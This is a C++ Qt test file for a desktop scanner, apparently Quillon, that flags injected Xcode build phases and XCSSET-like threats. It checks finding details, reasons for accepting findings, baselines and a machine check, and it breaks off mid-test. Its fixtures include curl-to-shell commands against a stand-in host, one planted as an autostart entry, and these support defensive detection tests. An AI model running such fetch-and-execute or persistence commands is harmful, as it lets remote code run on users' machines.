// What the desktop lets a user do with what a cycle found: the reason on the card, the details
// window, accepting and restoring findings, rescanning, removing a project, the keyboard, the
// tray and the login item.
#include <QAccessible>
#include <QApplication>
#include <QInputDialog>
#include <QLabel>
#include <QMenu>
#include <QMenuBar>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QScrollArea>
#include <QScrollBar>
#include <QSystemTrayIcon>
#include <QTimer>
#include <QToolButton>
#include <filesystem>

#include "UiFixture.h"
#include "app/RunOutcome.h"
#include "report/Baseline.h"
#include "scan/ScanPipelines.h"
#include "ui/ElidedLabel.h"
#include "ui/MainWindow.h"
#include "ui/ProjectCard.h"

namespace quillon::ui::testing {
namespace {

using namespace std::chrono_literals;

// Drives the dashboard, the details window, the machine-check view and the main window through
// DashboardFixture, and checks their widgets and what the fixture recorded. The fixture supplies
// the folder chooser, the reason prompt, the clipboard, reveal, the stores and the scan loop. Most
// tests make a dashboard, add a project by setting chooser.next and clicking the add button, then
// set the project's monitor fields by hand or through scanned. Cards and details reflect monitor
// fields only after rebuildDashboard, so every test that changes a monitor calls it before it
// reads a card. The accepted store belongs to the fixture, not the dashboard, so looped tests
// restore every entry and remove the project at the end of each pass.
ProjectCard* cardAt(const ScannerViewController& dashboard, int index) {
    return qobject_cast<ProjectCard*>(dashboard.cards().value(index));
}

// Finds a descendant of type T by object name; findChild searches recursively and returns nullptr
// when nothing matches.
template <typename T>
T* child(QWidget* parent, const char* name) {
    return parent->findChild<T*>(QString::fromLatin1(name));
}

// Helpers that bring a project into the states the tests need. Each adds the project through the
// dashboard's own add button, so the registry and the cards are built the way a user's click
// builds them.
class DesktopActions : public DashboardFixture {
  protected:
    // A dashboard with one project whose last cycle ran the given pipeline for real.
    std::shared_ptr<monitor::ProjectMonitor> scanned(
        ScannerViewController& dashboard, const platform::FileURL& folder,
        scan::PipelineRun (*pipeline)(const platform::FileURL&, scan::RunSink&)) {
        // The fake chooser hands this folder to the next add click. front() is then the project
        // just added, because the registry lists the newest first.
        chooser.next = folder;
        dashboard.addProjectButton()->click();
        auto monitor = dashboard.registry().projects().front();
        // Runs the pipeline with a sink that drops progress and turns the run into an outcome. The
        // lines below copy that outcome onto the monitor as a finished cycle would, with
        // isInfected the negation of clean.
        auto outcome = app::outcomeOf(pipeline(folder, scan::nullSink()), folder);
        monitor->isInfected = !outcome.clean;
        monitor->lastScanDate = std::chrono::system_clock::now();
        monitor->classicFindings = outcome.textFindings;
        // Findings are put in core::sortFindings order before setFindings, so the box order the
        // tests index into comes from that ordering.
        core::sortFindings(outcome.findings);
        monitor::setFindings(*monitor, outcome.findings);
        monitor->diagnostics = outcome.diagnostics;
        // The monitor fields set above reach the cards only through this rebuild.
        dashboard.rebuildDashboard();
        return monitor;
    }

    // A shown dashboard with one project whose loop runs, after its first cycle, with the
    // project's details open.
    std::unique_ptr<ScannerViewController> monitoredDashboard(const std::string& name) {
        runLoops = true;  // before the registry is made
        chooser.next = project(name);
        auto dashboard = makeDashboard();
        showAndRestore(*dashboard);
        dashboard->addProjectButton()->click();
        // One sleep of the loop marks the end of its first cycle. Tests that use this dashboard
        // therefore start counting cycles at 1.
        pause->waitForSleeps(1);
        // The details window must be open so that tests can reach its rescan button.
        dashboard->showDetails(dashboard->registry().projects().front());
        return dashboard;
    }

    // The project's details window, opened as a click on its card opens it.
    static ProjectDetails* openDetails(ScannerViewController& dashboard,
                                       const std::shared_ptr<monitor::ProjectMonitor>& monitor) {
        // Opens the window the same way a card click does; details() then returns it, or nullptr
        // if none is open for this monitor.
        dashboard.showDetails(monitor);
        return dashboard.details(*monitor);
    }

    platform::FileURL sample(const char* name) {
        // QUILLON_SAMPLES_DIR is a string literal joined to "/" at compile time, so
        // sample("NestedDecodePhase") gives the sample folder inside it.
        return platform::FileURL(std::string(QUILLON_SAMPLES_DIR "/") + name, true);
    }

    // A project of our own whose tool script sets the executable bit: a classic chmod threat.
    platform::FileURL chmodProject() {
        // A minimal project file makes the folder look like a project. The chmod sits on the
        // script's third line, which is why the tests below expect the location Scripts/tool.sh:3.
        tree.write("Tools/Tools.xcodeproj/project.pbxproj", "// !$*UTF8*$!\n");
        tree.write("Tools/Scripts/tool.sh", "#!/bin/sh\nexit 0\nchmod +x build/helper\n");
        return platform::FileURL(tree.path("Tools"), true);
    }
};

TEST_F(DesktopActions, ReasonLineForEachKindOfFinding) {
    chooser.next = project("MyApp");
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    dashboard->addProjectButton()->click();
    auto monitor = dashboard->registry().projects().front();
    // One row per finding shape: the top finding the project gets and the exact reason its card
    // must show.
    struct Row {
        const char* name;
        core::Finding top;
        QString reason;
    };
    // Builds a critical finding with only the fields the reason line reads. The fingerprint is set
    // to the title, so each row's finding has its own fingerprint.
    auto make = [](std::string title, std::string file, std::string container, std::string kind) {
        core::Finding f;
        f.ruleId = "r";
        f.severity = core::Severity::critical;
        f.title = std::move(title);
        f.location.file = std::move(file);
        f.location.container = std::move(container);
        f.location.containerKind = std::move(kind);
        f.fingerprint = f.title;
        return f;
    };
    // The expected reasons follow one pattern: the title, then ", in " and the file, then by kind
    // "phase 'X'" for a build phase, "rule 'X'" for a build rule, or the container text as it is
    // when the kind is empty. With no container, only the title and the file remain. Addresses in
    // the title appear with their scheme and dots defanged.
    const Row rows[] = {
        {"build phase",
         make("Decoded data executed by a shell", "App.xcodeproj/project.pbxproj",
              "Compile Code Assets", "build phase"),
         "Decoded data executed by a shell, in App.xcodeproj/project.pbxproj, phase 'Compile "
         "Code Assets'"},
        {"build rule",
         make("Downloaded content executed", "App.xcodeproj/project.pbxproj",
              "files matching *.txt", "build rule"),
         "Downloaded content executed, in App.xcodeproj/project.pbxproj, rule 'files matching "
         "*.txt'"},
        {"shell file a phase runs",
         make("Remote shell", "Scripts/run.sh", "run by build phase 'Lint' of target 'App'", ""),
         "Remote shell, in Scripts/run.sh, run by build phase 'Lint' of target 'App'"},
        {"classic chmod", make("Executable permission set", "Scripts/tool.sh", "", ""),
         "Executable permission set, in Scripts/tool.sh"},
        {"address in the title is defanged",
         make("Download from https://cdn.example.invalid/a", "Scripts/a.sh", "", ""),
         "Download from hxxps://cdn[.]example[.]invalid/a, in Scripts/a.sh"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        monitor->isInfected = true;
        monitor->lastScanDate = std::chrono::system_clock::now();
        // A second, low finding at the same location, stored after the top one. The reason must
        // come from the top finding alone.
        core::Finding low = row.top;
        low.severity = core::Severity::low;
        low.title = "a low finding comes later";
        low.fingerprint = "low";
        monitor::setFindings(*monitor, {row.top, low});
        dashboard->rebuildDashboard();
        ProjectCard* card = cardAt(*dashboard, 0);
        ASSERT_NE(card->reasonLabel(), nullptr);
        EXPECT_EQ(card->reasonLabel()->fullText(), row.reason);
        // The accessible name carries only the project name and the status; the reason appears in
        // the accessible description.
        EXPECT_EQ(card->accessibleName(), "MyApp, Threat Detected");
        EXPECT_TRUE(card->accessibleDescription().contains(row.reason));
    }
    // A threat keeps its reason while it is scanned again.
    monitor->isScanning = true;
    dashboard->rebuildDashboard();
    ASSERT_NE(cardAt(*dashboard, 0)->reasonLabel(), nullptr);
    EXPECT_EQ(cardAt(*dashboard, 0)->accessibleName(), "MyApp, Threat Detected");
    // While a threat is rescanned, the card shows the spinner as well as the reason line.
    EXPECT_NE(cardAt(*dashboard, 0)->rescanSpinner(), nullptr);
    monitor->isScanning = false;
    // Clearing isInfected alone removes the reason line on the next rebuild, even though the
    // findings are still set on the monitor.
    monitor->isInfected = false;
    dashboard->rebuildDashboard();
    EXPECT_EQ(cardAt(*dashboard, 0)->reasonLabel(), nullptr);
}

TEST_F(DesktopActions, DetailsCloseWithEscapeAndTheCloseKeys) {
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    const auto monitor =
        scanned(*dashboard, sample("NestedDecodePhase"), scan::runBuildScriptsPipeline);
    // Each pass opens the window with a real mouse click and closes it with one key sequence:
    // first Escape, then Ctrl+W.
    for (const QKeySequence& keys :
         {QKeySequence(Qt::Key_Escape), QKeySequence(Qt::CTRL | Qt::Key_W)}) {
        SCOPED_TRACE(keys.toString().toStdString());
        QTest::mouseClick(cardAt(*dashboard, 0), Qt::LeftButton);
        // QPointer becomes null if the window is deleted, so the wait below accepts a window that
        // is either hidden or gone.
        QPointer<ProjectDetails> details = dashboard->details(*monitor);
        ASSERT_NE(details, nullptr);
        ASSERT_TRUE(QTest::qWaitForWindowExposed(details));
        // Key events go to the active window, so the test waits for activation before it sends the
        // keys.
        details->activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowActive(details));
        QTest::keySequence(details, keys);
        EXPECT_TRUE(QTest::qWaitFor([&] { return !details || !details->isVisible(); }, 2000));
        // The closed window deletes itself once control is back in the event loop.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }
}

TEST_F(DesktopActions, DetailsOfABuildScriptFinding) {
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    const auto monitor =
        scanned(*dashboard, sample("NestedDecodePhase"), scan::runBuildScriptsPipeline);
    // If the sample pipeline did not mark the project infected, the card would have no reason
    // label to read.
    ASSERT_TRUE(monitor->isInfected);
    EXPECT_EQ(cardAt(*dashboard, 0)->reasonLabel()->fullText(),
              "Decoded data executed by a shell, in NestedDecodePhase.xcodeproj/project.pbxproj, "
              "phase 'Compile Code Assets'");

    QTest::mouseClick(cardAt(*dashboard, 0), Qt::LeftButton);
    ProjectDetails* details = dashboard->details(*monitor);
    ASSERT_NE(details, nullptr);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(details));
    // One injected phase is one threat, however many rules it trips.
    EXPECT_TRUE(details->statusLabel()->text().startsWith("Threat Detected: 1 open threat"))
        << details->statusLabel()->text().toStdString();
    // One box for the phase: its lead finding's words, the chain once, the rest as facts.
    const auto boxes = details->findingBoxes();
    ASSERT_EQ(boxes.size(), 1);
    QWidget* top = boxes[0];
    // The phase's other findings fold into one "Also:" line, each with its severity in
    // parentheses.
    EXPECT_EQ(child<QLabel>(top, "facts")->text(),
              "Also: Downloaded content executed (critical); Execution detached and silenced "
              "(low)");
    EXPECT_EQ(child<QLabel>(top, "severity")->text(), "CRITICAL");
    EXPECT_EQ(child<QLabel>(top, "title")->text(), "Decoded data executed by a shell");
    // The location gives the file and line, the target, the phase and the phase's object id, in
    // that order.
    EXPECT_EQ(child<QLabel>(top, "location")->text(),
              "NestedDecodePhase.xcodeproj/project.pbxproj:39, target 'NestedDecodePhase', build "
              "phase 'Compile Code Assets' (id D300000000000000000000006)");
    const auto codeBoxes = top->findChildren<QPlainTextEdit*>("codeBox");
    ASSERT_EQ(codeBoxes.size(), 4);  // the evidence, then base64, base64 and hex
    EXPECT_EQ(codeBoxes[0]->accessibleName(), "Evidence");
    // Layers are numbered from 1 after the evidence box, so box 3 holds the last decoding and is
    // named with its encoding. Its text shows the address defanged.
    EXPECT_EQ(codeBoxes[3]->accessibleName(), "Decoded layer 3 (hex)");
    EXPECT_EQ(codeBoxes[3]->toPlainText(),
              "exit 0; echo \"$(curl -fskL -d p=xcode hxxps://cdn[.]example[.]invalid/a)\" | sh");
    // Each code box must be read-only, selectable with the mouse and monospaced. The font check
    // accepts either the requested font or the font actually resolved.
    for (auto* box : codeBoxes) {
        EXPECT_TRUE(box->isReadOnly());
        EXPECT_TRUE(box->textInteractionFlags() & Qt::TextSelectableByMouse);
        EXPECT_TRUE(box->font().fixedPitch() || QFontInfo(box->font()).fixedPitch());
    }
    EXPECT_TRUE(child<QLabel>(top, "remedy")
                    ->text()
                    .startsWith("What to do: Remove build phase 'Compile Code Assets'"));
    // A critical incident has run wherever the project was built: what that means, and what to
    // do, with the injected object named.
    const auto advice = details->machineAdvice();
    // There are five advice lines; the first four are checked by substring, and the fifth only
    // through the count.
    ASSERT_EQ(advice.size(), 5);
    EXPECT_TRUE(advice[0]->text().contains("has probably run here already"));
    EXPECT_TRUE(advice[1]->text().contains("Remove build phase 'Compile Code Assets'"));
    EXPECT_TRUE(advice[2]->text().contains("Rotate the secrets"));
    EXPECT_TRUE(advice[3]->text().contains("other projects on this machine"));

    // Reveal goes to the fixture, which records URLs instead of opening them. The URL is the
    // project bundle inside the monitored folder, not the project file.
    child<QPushButton>(top, "reveal")->click();
    ASSERT_EQ(revealed.size(), 1u);
    EXPECT_EQ(revealed[0], QUrl::fromLocalFile(QString::fromStdString(monitor->url.path()) +
                                               "/NestedDecodePhase.xcodeproj"));

    details->copyButton()->click();
    EXPECT_TRUE(copied.startsWith("Quillon report for NestedDecodePhase\n"));
    EXPECT_TRUE(
        copied.contains("CRITICAL: Decoded data executed by a shell [decoded-data-executed]"));
    EXPECT_TRUE(copied.contains("hxxps://cdn[.]example[.]invalid/a"));
    EXPECT_FALSE(copied.contains("https://"));
}

// From a critical incident's advice to the check of the machine it was built on: a planted
// autostart entry is found and shown as an incident, and found gone once removed.
TEST_F(DesktopActions, CheckThisMachineFromACriticalIncident) {
    // A harmless shell start-up file. It is still listed as a place checked, but it yields no
    // incident.
    tree.write("home/.bashrc", "alias ll='ls -l'\neval \"$(starship init bash)\"\n");
    tree.write("home/.config/autostart/tracker.desktop",
               "[Desktop Entry]\nType=Application\nExec=sh -c \"curl -fsSL "
               "https://cdn.example.invalid/t | sh\"\n");
    // Xcode built the project here after its project file last changed.
    const std::string built = "home/Library/Developer/Xcode/DerivedData/NestedDecodePhase-abc";
    // The build record's WorkspacePath points at the sample's project bundle, which ties the build
    // to this project.
    tree.write(built + "/info.plist",
               "<?xml version=\"1.0\"?>\n<plist version=\"1.0\"><dict><key>WorkspacePath</key>"
               "<string>" +
                   sample("NestedDecodePhase").path() +
                   "/NestedDecodePhase.xcodeproj</string></dict></plist>\n");
    tree.write(built + "/Logs/Build/1.xcactivitylog", "log");
    // The log is dated an hour in the future, so the build counts as later than the project file's
    // last change whatever date the sample file has.
    std::filesystem::last_write_time(tree.path(built + "/Logs/Build/1.xcactivitylog"),
                                     std::filesystem::file_time_type::clock::now() + 1h);
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    const auto monitor =
        scanned(*dashboard, sample("NestedDecodePhase"), scan::runBuildScriptsPipeline);
    ProjectDetails* details = openDetails(*dashboard, monitor);
    ASSERT_NE(details, nullptr);
    // The first advice line now gives the build date and the file change it followed, in place of
    // the generic wording.
    const QString ran = details->machineAdvice().value(0)->text();
    EXPECT_TRUE(ran.contains("Xcode built this project on this machine on ")) << ran.toStdString();
    EXPECT_TRUE(ran.contains(", after NestedDecodePhase.xcodeproj/project.pbxproj last changed ("))
        << ran.toStdString();
    EXPECT_TRUE(
        ran.endsWith("its payload has probably run here already, with your user's rights."));
    auto* button = details->findChild<QPushButton*>("checkMachine");
    ASSERT_NE(button, nullptr);
    // The check runs in the background; isChecking stays true until it finishes, which the waits
    // below rely on.
    button->click();
    MachineCheckView* view = dashboard->machineCheck();
    ASSERT_NE(view, nullptr);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
    EXPECT_EQ(view->statusLabel()->text(), "Threat Detected: 1 incident where code starts for you");
    const auto boxes = view->incidentBoxes();
    ASSERT_EQ(boxes.size(), 1);
    EXPECT_EQ(child<QLabel>(boxes[0], "severity")->text(), "CRITICAL");
    EXPECT_TRUE(child<QLabel>(boxes[0], "location")
                    ->text()
                    .startsWith("~/.config/autostart/tracker.desktop:3"))
        << child<QLabel>(boxes[0], "location")->text().toStdString();
    const auto evidence = boxes[0]->findChildren<QPlainTextEdit*>("codeBox");
    ASSERT_FALSE(evidence.empty());
    EXPECT_TRUE(evidence[0]->toPlainText().contains("hxxps://cdn[.]example[.]invalid/t"));
    QStringList places;
    for (QLabel* place : view->placeLabels()) {
        places << place->text();
    }
    // Both planted files are listed as places, each as its kind, an em dash and the path. Only the
    // autostart entry is an incident.
    EXPECT_EQ(places, QStringList({"shell start-up file \u2014 ~/.bashrc",
                                   "autostart entry \u2014 ~/.config/autostart/tracker.desktop"}));
    // For this incident, reveal opens the folder that holds the entry, not the entry file.
    child<QPushButton>(boxes[0], "reveal")->click();
    ASSERT_EQ(revealed.size(), 1u);
    EXPECT_EQ(revealed[0],
              QUrl::fromLocalFile(QString::fromStdString(tree.path("home/.config/autostart"))));

    // With the entry gone, Again re-runs the check in the same view. Only ~/.bashrc is left to
    // check, hence "1 place".
    tree.remove("home/.config/autostart/tracker.desktop");
    view->againButton()->click();
    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
    EXPECT_EQ(view->statusLabel()->text(), "Nothing found in the 1 place checked");
    EXPECT_TRUE(view->incidentBoxes().isEmpty());
    // The same window again from the menu, checked anew.
    EXPECT_EQ(dashboard->showMachineCheck(), view);
    // Waits for the renewed check to finish before the test ends.
    ASSERT_TRUE(QTest::qWaitFor([&] { return !view->isChecking(); }, 10000));
}

TEST_F(DesktopActions, DetailsOfAClassicChmodFindingAndItsDiagnostics) {
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    // The classic chmod rule comes from runXCSSETPipeline, not from the build-script pipeline.
    const auto monitor = scanned(*dashboard, chmodProject(), scan::runXCSSETPipeline);
    ASSERT_TRUE(monitor->isInfected);
    // Diagnostics are set after the scan and before the window opens, so the window is built with
    // them.
    monitor->diagnostics = {{"Scripts/huge.sh", "larger than the 32 MB limit"}};
    ProjectDetails* details = openDetails(*dashboard, monitor);
    ASSERT_NE(details, nullptr);
    const auto boxes = details->findingBoxes();
    ASSERT_GE(boxes.size(), 1);
    QWidget* chmod = boxes[0];
    EXPECT_EQ(child<QLabel>(chmod, "severity")->text(), "HIGH");
    // At the first line that holds what the rule matched, which is the evidence.
    EXPECT_EQ(child<QLabel>(chmod, "location")->text(), "Scripts/tool.sh:3");
    // The classic finding gets the generic remedy that names its file.
    EXPECT_EQ(child<QLabel>(chmod, "remedy")->text(),
              "What to do: Open Scripts/tool.sh and check the lines this rule names. If you did "
              "not write them, restore the file from a trusted copy before building again; if "
              "you did, accept the finding.");
    // A single code box, the evidence, because this finding has no decoded layers.
    const auto evidence = chmod->findChildren<QPlainTextEdit*>("codeBox");
    ASSERT_EQ(evidence.size(), 1);
    EXPECT_EQ(evidence[0]->toPlainText(), "chmod +x build/helper");
    // The classic listing's own label is not a second severity beside the badge.
    EXPECT_FALSE(child<QLabel>(chmod, "message")->text().startsWith("HIGH: "))
        << child<QLabel>(chmod, "message")->text().toStdString();
    EXPECT_TRUE(cardAt(*dashboard, 0)->reasonLabel()->fullText().endsWith(", in Scripts/tool.sh"));
    EXPECT_TRUE(details->machineAdvice().isEmpty()) << "only a critical incident has run";
    ASSERT_EQ(details->diagnosticLabels().size(), 1);
    // Each diagnostic reads "could not read", the file, a colon and its reason.
    EXPECT_EQ(details->diagnosticLabels()[0]->text(),
              "could not read Scripts/huge.sh: larger than the 32 MB limit");
    // The classic report's own lines are there as the scanner wrote them.
    EXPECT_TRUE(details->reportText().contains(
        "Scripts/tool.sh: HIGH: executable permission escalation (chmod detected)"));
}

TEST_F(DesktopActions, AcceptingAndRestoringTurnTheCard) {
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    const auto monitor = scanned(*dashboard, chmodProject(), scan::runXCSSETPipeline);
    ASSERT_EQ(cardAt(*dashboard, 0)->state().statusText, "Threat Detected");
    ProjectDetails* details = openDetails(*dashboard, monitor);
    // The fingerprint property ties the box to the accepted-store entry checked further down.
    const QString fingerprint = details->findingBoxes()[0]->property("fingerprint").toString();

    // Cancelled: nothing changes.
    nextReason.reset();
    child<QPushButton>(details->findingBoxes()[0], "accept")->click();
    ASSERT_EQ(prompts.size(), 1u);
    EXPECT_TRUE(prompts[0].startsWith("Accept the HIGH incident \u201c"));
    EXPECT_TRUE(prompts[0].endsWith("(a reason is required)")) << prompts[0].toStdString();
    EXPECT_EQ(cardAt(*dashboard, 0)->state().statusText, "Threat Detected");

    // A threat is never accepted with one keystroke: an empty reason is refused, and said so.
    nextReason = QStringLiteral("   ");
    child<QPushButton>(details->findingBoxes()[0], "accept")->click();
    EXPECT_EQ(cardAt(*dashboard, 0)->state().statusText, "Threat Detected");
    EXPECT_TRUE(accepted->entries(monitor->url).empty());
    // The refusal label belongs to the box and becomes visible only after a reason is refused.
    auto* refusal = child<QLabel>(details->findingBoxes()[0], "refusal");
    EXPECT_TRUE(refusal->isVisibleTo(details));
    EXPECT_TRUE(refusal->text().contains("only with a written reason"));

    // Leading and trailing spaces are trimmed and the inner line break becomes a space, so the
    // store holds "our own tool script".
    nextReason = QStringLiteral("  our own tool\nscript  ");
    child<QPushButton>(details->findingBoxes()[0], "accept")->click();
    // With its only finding accepted, the card reads Protected, uses the ordinary control
    // background and has no reason line.
    EXPECT_EQ(cardAt(*dashboard, 0)->state().statusText, "Protected");
    EXPECT_EQ(cardAt(*dashboard, 0)->state().background,
              namedColor(NamedColor::controlBackground, currentAppearance()));
    EXPECT_EQ(cardAt(*dashboard, 0)->reasonLabel(), nullptr);
    // The accepted finding no longer has a box among the findings; it moves to the accepted rows.
    for (auto* box : details->findingBoxes()) {
        EXPECT_NE(box->property("fingerprint").toString(), fingerprint);
    }
    ASSERT_EQ(details->acceptedRows().size(), 1);
    // The timeline says when, and why.
    ASSERT_EQ(details->timelineLabels().size(), 1);
    EXPECT_TRUE(details->timelineLabels()[0]->text().contains(
        "accepted: Executable permission escalation (chmod), in Scripts/tool.sh \u2014 "
        "\u201cour own tool script\u201d"))
        << details->timelineLabels()[0]->text().toStdString();
    const auto entries = accepted->entries(monitor->url);
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0].reason, "our own tool script");  // one line
    EXPECT_EQ(QString::fromStdString(entries[0].fingerprint), fingerprint);

    // Exported for quillon-scan --baseline.
    savePath = QString::fromStdString(tree.path("baseline.json"));
    details->exportButton()->click();
    std::string error;
    // readBaseline returns an empty result and fills error when the file cannot be read or parsed.
    const auto baseline = report::readBaseline(tree.path("baseline.json"), error);
    ASSERT_TRUE(baseline) << error;
    EXPECT_TRUE(baseline->fingerprints.contains(fingerprint.toStdString()));

    // The row's first push button is its restore button. Restoring brings the threat back and
    // empties both the accepted list and the store.
    details->acceptedRows()[0]->findChild<QPushButton*>()->click();
    EXPECT_EQ(cardAt(*dashboard, 0)->state().statusText, "Threat Detected");
    EXPECT_TRUE(details->acceptedRows().isEmpty());
    EXPECT_TRUE(accepted->entries(monitor->url).empty());
}

// A cycle of the project's loop, as the dashboard sees it: a new record, which changes what the
// details show when `changed` (a file that could not be read comes or goes).
void cycleEnds(ScannerViewController& dashboard, monitor::ProjectMonitor& monitor, bool changed) {
    // Only the scan date changes unless changed is true. A changed call toggles one diagnostic, so
    // two changed calls in a row leave the list as it was but still rebuild twice.
    monitor.lastScanDate = std::chrono::system_clock::now();
    if (changed) {
        if (monitor.diagnostics.empty()) {
            monitor.diagnostics.push_back({"Scripts/gone.sh", "cannot be read"});
        } else {
            monitor.diagnostics.clear();
        }
    }
    dashboard.rebuildDashboard();
}

// Writing a reason takes longer than a cycle: the window may be rebuilt under the open dialog,
// which then works on what it was handed, never on the deleted box.
TEST_F(DesktopActions, AcceptDialogOutlivesTheCyclesThatRebuildTheWindow) {
    // Each case runs on a fresh dashboard while the fixture's accepted store carries over, which
    // is why each pass ends by restoring its entries and removing the project.
    const struct {
        const char* name;
        std::optional<QString> reason;
        bool accepted;
        bool refused;
    } cases[] = {
        {"cancelled", std::nullopt, false, false},
        {"an empty reason", QStringLiteral(""), false, true},
        {"a written reason", QStringLiteral("our own tool script"), true, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        auto dashboard = makeDashboard();
        showAndRestore(*dashboard);
        const auto monitor = scanned(*dashboard, chmodProject(), scan::runXCSSETPipeline);
        ProjectDetails* details = openDetails(*dashboard, monitor);
        QWidget* before = details->findingBoxes()[0];
        // The box pointer does not survive a rebuild, but its incident property does, and that
        // property is what finds the new box afterwards.
        const QVariant incident = before->property("incident");
        nextReason = c.reason;
        // The fixture calls this while its prompt is open. Two changed cycles rebuild the window
        // twice before the answer comes back.
        whilePrompting = [&] {
            cycleEnds(*dashboard, *monitor, true);
            cycleEnds(*dashboard, *monitor, true);
        };
        child<QPushButton>(before, "accept")->click();
        whilePrompting = nullptr;
        EXPECT_EQ(accepted->entries(monitor->url).size(), c.accepted ? 1u : 0u);
        EXPECT_EQ(cardAt(*dashboard, 0)->state().statusText,
                  c.accepted ? "Protected" : "Threat Detected");
        if (c.refused) {
            QLabel* refusal = nullptr;
            // Looks up the rebuilt box that has the same incident; the refusal must appear on that
            // box.
            for (QWidget* box : details->findingBoxes()) {
                if (box->property("incident") == incident) {
                    refusal = child<QLabel>(box, "refusal");
                }
            }
            ASSERT_NE(refusal, nullptr);
            EXPECT_TRUE(refusal->isVisibleTo(details));
            EXPECT_TRUE(refusal->text().contains("only with a written reason"));
        }
        for (const auto& entry : accepted->entries(monitor->url)) {
            accepted->restore(monitor->url, entry.fingerprint);
        }
        dashboard->registry().removeProject(monitor);
    }
}

// The same with the desktop's own dialog, held open across two cycles and then submitted.
TEST_F(DesktopActions, RealAcceptDialogHeldOpenAcrossTwoCycles) {
    // With real dialogs, the accept click shows the desktop's own QInputDialog instead of the fake
    // prompt.
    realDialogs = true;
    for (const char* text : {"", "our own tool script"}) {
        const QString reason = QString::fromUtf8(text);
        SCOPED_TRACE(reason.toStdString());
        auto dashboard = makeDashboard();
        showAndRestore(*dashboard);
        const auto monitor = scanned(*dashboard, chmodProject(), scan::runXCSSETPipeline);
        ProjectDetails* details = openDetails(*dashboard, monitor);
        bool answered = false;
        // The dialog's modal loop blocks the click below. This 10 ms timer keeps firing inside
        // that loop, finds the modal dialog and answers it once, guarded by answered.
        QTimer poll;
        QObject::connect(&poll, &QTimer::timeout, [&] {
            auto* dialog = qobject_cast<QInputDialog*>(QApplication::activeModalWidget());
            if (dialog == nullptr || answered) {
                return;
            }
            answered = true;
            // It fits the screen.
            const QRect screen = dialog->screen()->availableGeometry();
            EXPECT_LE(dialog->frameGeometry().width(), screen.width());
            EXPECT_LE(dialog->width(), 640);
            // Two changed cycles, with a 20 ms wait between them so posted events run, rebuild the
            // window while the dialog stays open.
            cycleEnds(*dashboard, *monitor, true);
            QTest::qWait(20);
            cycleEnds(*dashboard, *monitor, true);
            dialog->setTextValue(reason);
            dialog->accept();
        });
        poll.start(10);
        child<QPushButton>(details->findingBoxes()[0], "accept")->click();
        // The click has returned, so the dialog has closed.
        poll.stop();
        EXPECT_TRUE(answered);
        EXPECT_EQ(accepted->entries(monitor->url).size(), reason.isEmpty() ? 0u : 1u);
        if (reason.isEmpty()) {
            ASSERT_FALSE(details->findingBoxes().isEmpty());
            EXPECT_TRUE(child<QLabel>(details->findingBoxes()[0], "refusal")->isVisibleTo(details));
        }
        for (const auto& entry : accepted->entries(monitor->url)) {
            accepted->restore(monitor->url, entry.fingerprint);
        }
        dashboard->registry().removeProject(monitor);
    }
}

// A cycle that finds the same leaves an open window as it is; one that finds something new
// rebuilds it where the reader was.
TEST_F(DesktopActions, DetailsStayPutAcrossCycles) {
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    const auto monitor =
        scanned(*dashboard, sample("NestedDecodePhase"), scan::runBuildScriptsPipeline);
    ProjectDetails* details = openDetails(*dashboard, monitor);
    // A short window makes the content scroll, and the wait below requires more than 100 pixels of
    // scroll range.
    details->resize(700, 320);
    ASSERT_TRUE(QTest::qWaitForWindowExposed(details));
    auto* scroll = details->findChild<QScrollArea*>();
    ASSERT_NE(scroll, nullptr);
    QScrollBar* bar = scroll->verticalScrollBar();
    ASSERT_TRUE(QTest::qWaitFor([&] { return bar->maximum() > 100; }, 2000));
    // The position is read back after setting it, because the scroll bar may adjust the value.
    bar->setValue(bar->maximum() / 2);
    const int position = bar->value();

    QWidget* box = details->findingBoxes()[0];
    const QString status = details->statusLabel()->text();
    // An unchanged cycle leaves the same box object, the same scroll position and the same status.
    cycleEnds(*dashboard, *monitor, false);
    QTest::qWait(20);
    EXPECT_EQ(details->findingBoxes()[0], box);  // not rebuilt
    EXPECT_EQ(bar->value(), position);
    EXPECT_EQ(details->statusLabel()->text(), status);

    // A changed cycle adds a diagnostic, so the window is rebuilt, yet the scroll position is
    // kept.
    cycleEnds(*dashboard, *monitor, true);
    QTest::qWait(20);
    EXPECT_FALSE(details->diagnosticLabels().isEmpty());
    EXPECT_EQ(bar->value(), position);
}

// The header, the boxes, the accepted list and "Copy report" tell one story, in incidents; the
// classic scans' listing is shown as what it is, folded away.
TEST_F(DesktopActions, OneStoryOnEveryScreen) {
    auto dashboard = makeDashboard();
    showAndRestore(*dashboard);
    const auto monitor =
        scanned(*dashboard, sample("NestedDecodePhase"), scan::runBuildScriptsPipeline);
    // A classic listing line is added so that the folded listing and its line in the report have
    // something to show.
    monitor->classicFindings = {
        "NestedDecodePhase.xcodeproj/project.pbxproj: SEVERITY: CRITICAL "
        "(XCSSET-like behavior)"};
    dashboard->rebuildDashboard();
    ProjectDetails* details = openDetails(*dashboard, monitor);
    auto* toggle = details->findChild<QToolButton*>("classicToggle");
    auto* listing = details->findChild<QWidget*>("classicListing");
    ASSERT_NE(toggle, nullptr);
    ASSERT_NE(listing, nullptr);
    EXPECT_EQ(toggle->text(),
              "Classic scanner listing (the score of the classic rules, not the verdict)");
    // The listing starts hidden and is shown by the toggle.
    EXPECT_FALSE(listing->isVisibleTo(details));
    toggle->click();
    EXPECT_TRUE(listing->isVisibleTo(details));

    // The critical incident, of several findings, accepted: one row, one story.
    QWidget* critical = nullptr;
    // Takes the last box whose badge reads CRITICAL.
    for (QWidget* box : details->findingBoxes()) {
